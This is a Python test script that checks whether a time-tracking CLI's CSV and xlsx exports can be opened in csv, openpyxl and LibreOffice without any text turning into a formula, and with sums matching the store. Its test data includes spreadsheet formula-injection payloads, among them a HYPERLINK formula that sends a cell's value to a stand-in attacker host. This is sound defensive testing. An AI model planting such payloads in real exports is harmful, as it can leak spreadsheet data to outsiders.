#!/usr/bin/python3
"""Opens what tickvale-cli writes for spreadsheets with the readers people
use: Python's csv module, openpyxl, and LibreOffice Calc (headless, when it is
installed), in en_US, en_GB and de_DE. Every text comes back as stored, no
cell is a formula, numbers are numbers, and the sums equal those the sqlite3
shell adds up from the store, to the cent.

    check_spreadsheets.py --cli build/bin/tickvale-cli [--locale de_DE]

Exits 0 when all holds, 77 when openpyxl or sqlite3 is missing (a skip), 1
and the faults otherwise. A missing LibreOffice skips its part only."""
import argparse
import csv
import datetime
import io
import os
import pathlib
import shutil
import subprocess
import sys
import tempfile

try:
    import openpyxl
    from openpyxl.utils.escape import unescape
except ImportError:
    print("openpyxl (python3-openpyxl) is not installed")
    sys.exit(77)

# Texts a spreadsheet would run: each must arrive as the same text.
HOSTILE = [
    '=HYPERLINK("http://evil.example/?x="&A1,"click")',
    "=1+2",
    "+1+2",
    "-2+3",
    "@SUM(1,2)",
    "\tTab first",
    "\rCarriage return first",
    "plain, with a comma",
    "山田",
    "Łukasz",
]
# Rates and charges of the calls: cents that binary fractions miss, amounts
# with thousands, and the figures a German spreadsheet took for text.
AMOUNTS = [("80.5", "60.38"), ("60", "1.234"), ("12345678.90", "12345678.90"),
           ("0.1", "0.2"), ("37.5", "18.75"), ("99.99", "0.01")]

faults = []


def fault(text):
    faults.append(text)
    print("FAIL:", text)


def run(cmd, env, **kw):
    return subprocess.run(cmd, env=env, capture_output=True, **kw)


def environment(locale):
    env = dict(os.environ)
    env["LANG"] = env["LC_ALL"] = locale + ".UTF-8"
    env["TZ"] = "UTC"
    env.pop("TICKVALE_STORE", None)
    return env


def fill_store(cli, data, env):
    for i, text in enumerate(HOSTILE):
        rate, charge = AMOUNTS[i % len(AMOUNTS)]
        r = run([cli, "--data-dir", data, "add", "--user", "ann", "--task", text,
                 "--requester", text, "--notes", text, "--date", "2026-12-01",
                 "--start", "09:00", "--stop", "09:45", "--rate", rate, "--charge", charge],
                env)
        if r.returncode != 0:
            fault("add %r: %s" % (text, r.stderr.decode()))


def store_sums(data):
    """Minutes and charges (in cents) as the sqlite3 shell adds them up."""
    out = subprocess.run(
        ["sqlite3", str(pathlib.Path(data) / "PCDizudavar.mdb"),
         "select sum(TotalMinutes), printf('%.2f', sum(Charge)) from events"],
        capture_output=True, text=True, check=True).stdout.strip()
    minutes, charges = out.split("|")
    return int(minutes), round(float(charges) * 100)


def check_csv(cli, data, env, locale):
    guarded = run([cli, "--data-dir", data, "list", "--all-dates"], env).stdout.decode()
    exact = run([cli, "--data-dir", data, "list", "--all-dates", "--exact-texts"],
                env).stdout.decode()
    rows = list(csv.DictReader(io.StringIO(exact, newline="")))
    tasks = sorted(r["Task"] for r in rows)
    if tasks != sorted(HOSTILE):
        fault("%s: --exact-texts gives %r" % (locale, tasks))
    for r in csv.DictReader(io.StringIO(guarded, newline="")):
        for column in ("Task", "ReqBy", "Notes"):
            v = r[column]
            if v[:1] in ("=", "+", "-", "@", "\t", "\r"):
                fault("%s: CSV %s %r would be read as a formula" % (locale, column, v))
            if v.startswith("'") and v[1:] not in HOSTILE:
                fault("%s: CSV %s %r has an apostrophe it did not need" % (locale, column, v))
    minutes, cents = store_sums(data)
    charges = round(sum(float(r["Charge"]) * 100 for r in rows))
    if charges != cents or sum(int(r["TotalMinutes"]) for r in rows) != minutes:
        fault("%s: CSV sums %d cents, the store %d" % (locale, charges, cents))
    path = pathlib.Path(data) / "calls.csv"
    path.write_text(guarded, newline="")
    return path


def cells(path):
    wb = openpyxl.load_workbook(path)
    ws = wb.worksheets[0]
    rows = [[c for c in row] for row in ws.iter_rows()]
    # A carriage return in a cell's text is written _x000D_, as the format
    # has it and Excel and LibreOffice read it; openpyxl leaves that escape
    # in the inline strings of a sheet written row by row.
    for row in rows:
        for c in row:
            if c.data_type == "s" and isinstance(c.value, str) and "_x" in c.value:
                c.value = unescape(c.value)
    return rows


def check_calls_sheet(rows, locale, source, data, hostile=True):
    head = [c.value for c in rows[0]]
    body, total = rows[1:-1], rows[-1]
    minutes, cents = store_sums(data)
    col = {h: i for i, h in enumerate(head)}
    for row in rows:
        for c in row:
            if c.data_type == "f" or (isinstance(c.value, str) and c.value.startswith("=") and
                                      c.data_type != "s"):
                fault("%s %s: a formula in %s: %r" % (locale, source, c.coordinate, c.value))
    if hostile:
        tasks = sorted(str(r[col["Task"]].value).lstrip("'") for r in body)
        if tasks != sorted(HOSTILE):
            fault("%s %s: tasks %r" % (locale, source, tasks))
    for r in body:
        for name in ("Minutes", "Hourly", "Charge"):
            c = r[col[name]]
            if not isinstance(c.value, (int, float)) or c.data_type != "n":
                fault("%s %s: %s %r is not a number" % (locale, source, name, c.value))
        d = r[col["Date"]].value
        if not isinstance(d, datetime.datetime) or d.date() != datetime.date(2026, 12, 1):
            fault("%s %s: the date %r is not a date" % (locale, source, d))
        t = r[col["Start"]].value
        if not (isinstance(t, datetime.time) and t == datetime.time(9, 0)) and not (
                isinstance(t, datetime.datetime) and t.time() == datetime.time(9, 0)):
            fault("%s %s: the start %r is not a time" % (locale, source, t))
    charges = round(sum(r[col["Charge"]].value * 100 for r in body))
    if charges != cents:
        fault("%s %s: the charges add up to %d cents, the store's to %d" %
              (locale, source, charges, cents))
    if total[0].value != "Total" or round(total[col["Charge"]].value * 100) != cents or \
            total[col["Minutes"]].value != minutes:
        fault("%s %s: total row %r" % (locale, source, [c.value for c in total]))
    if total[col["Hourly"]].value is not None:
        fault("%s %s: the rates are added up" % (locale, source))


def libreoffice(src, out, env, infilter=None):
    """Has LibreOffice open `src` and save it as .xlsx in `out`."""
    profile = pathlib.Path(out) / "lo-profile"
    cmd = ["soffice", "-env:UserInstallation=" + profile.as_uri(), "--headless",
           "--norestore", "--convert-to", "xlsx:Calc MS Excel 2007 XML", "--outdir", str(out)]
    if infilter:
        cmd.append("--infilter=" + infilter)
    r = run(cmd + [str(src)], env, timeout=600)
    made = pathlib.Path(out) / (pathlib.Path(src).stem + ".xlsx")
    if r.returncode != 0 or not made.exists():
        fault("LibreOffice did not open %s: %s" % (src, r.stderr.decode()))
        return None
    return made


def check_locale(cli, locale, work):
    env = environment(locale)
    data = str(pathlib.Path(work) / locale)
    fill_store(cli, data, env)
    csv_path = check_csv(cli, data, env, locale)

    sheet = pathlib.Path(data) / "calls.xlsx"
    r = run([cli, "--data-dir", data, "list", "--all-dates", "--format", "xlsx", "--output",
             str(sheet)], env)
    if r.returncode != 0 or r.stdout:
        fault("%s: list --format xlsx: %s %s" % (locale, r.stdout, r.stderr.decode()))
        return
    rows = cells(sheet)
    check_calls_sheet(rows, locale, "xlsx", data)
    for r in rows[1:-1]:
        if r[2].data_type != "s":
            fault("%s: task %r is not a text cell" % (locale, r[2].value))

    # The summary's CSV guards its category names as the listing's.
    r = run([cli, "--data-dir", data, "summary", "--user", "ann", "--from", "2026-12-01",
             "--to", "2026-12-01", "--format", "csv"], env)
    for row in csv.reader(io.StringIO(r.stdout.decode(), newline="")):
        if row and row[0][:1] in ("=", "+", "-", "@", "\t", "\r"):
            fault("%s: summary CSV category %r would be read as a formula" % (locale, row[0]))
    exact = run([cli, "--data-dir", data, "summary", "--user", "ann", "--from", "2026-12-01",
                 "--to", "2026-12-01", "--format", "csv", "--exact-texts"], env)
    names = sorted(row[0] for row in csv.reader(io.StringIO(exact.stdout.decode(), newline=""))
                   if row)[:]
    if sorted(n for n in names if n != "Task") != sorted(HOSTILE):
        fault("%s: summary --exact-texts gives %r" % (locale, names))

    summary = pathlib.Path(data) / "summary.xlsx"
    r = run([cli, "--data-dir", data, "summary", "--user", "ann", "--from", "2026-12-01",
             "--to", "2026-12-01", "--format", "xlsx", "--output", str(summary)], env)
    if r.returncode != 0:
        fault("%s: summary --format xlsx: %s" % (locale, r.stderr.decode()))
    else:
        srows = cells(summary)
        minutes, _ = store_sums(data)
        names = sorted(str(row[0].value) for row in srows[1:-1])
        if names != sorted(HOSTILE) or any(row[0].data_type != "s" for row in srows[1:-1]):
            fault("%s: summary categories %r" % (locale, names))
        if srows[-1][0].value != "Total" or srows[-1][1].value != minutes:
            fault("%s: summary total %r" % (locale, [c.value for c in srows[-1]]))

    if not shutil.which("soffice"):
        print("LibreOffice (libreoffice-calc) is not installed: its part is skipped")
        return
    out = pathlib.Path(data) / "lo"
    out.mkdir()
    # The xlsx as LibreOffice reads and saves it in this locale.
    made = libreoffice(sheet, out, env)
    if made:
        check_calls_sheet(cells(made), locale, "xlsx in LibreOffice", data)
    # The CSV opened as a person opens it, UTF-8 with commas, its numbers
    # read as US English (the form the file writes them in): no text becomes
    # a formula.
    lo_csv = out / "csv"
    lo_csv.mkdir()
    made = libreoffice(csv_path, lo_csv, env, infilter="CSV:44,34,76,1,,1033")
    if made:
        rows = cells(made)
        for row in rows:
            for c in row:
                if c.data_type == "f":
                    fault("%s: LibreOffice reads the CSV cell %s as the formula %r" %
                          (locale, c.coordinate, c.value))
        head = [c.value for c in rows[0]]
        charge = head.index("Charge")
        minutes, cents = store_sums(data)
        if any(not isinstance(r[charge].value, (int, float)) for r in rows[1:]):
            fault("%s: LibreOffice reads CSV charges as text" % locale)
        elif round(sum(r[charge].value * 100 for r in rows[1:])) != cents:
            fault("%s: LibreOffice adds the CSV charges up to another sum" % locale)


def main():
    ap = argparse.ArgumentParser()
    ap.add_argument("--cli", required=True)
    ap.add_argument("--locale", action="append")
    args = ap.parse_args()
    if not shutil.which("sqlite3"):
        print("sqlite3 is not installed")
        return 77
    with tempfile.TemporaryDirectory() as work:
        for locale in args.locale or ["en_US", "en_GB", "de_DE"]:
            check_locale(os.path.abspath(args.cli), locale, work)
    if faults:
        print("%d faults" % len(faults))
        return 1
    print("all files read back as stored")
    return 0


if __name__ == "__main__":
    sys.exit(main())
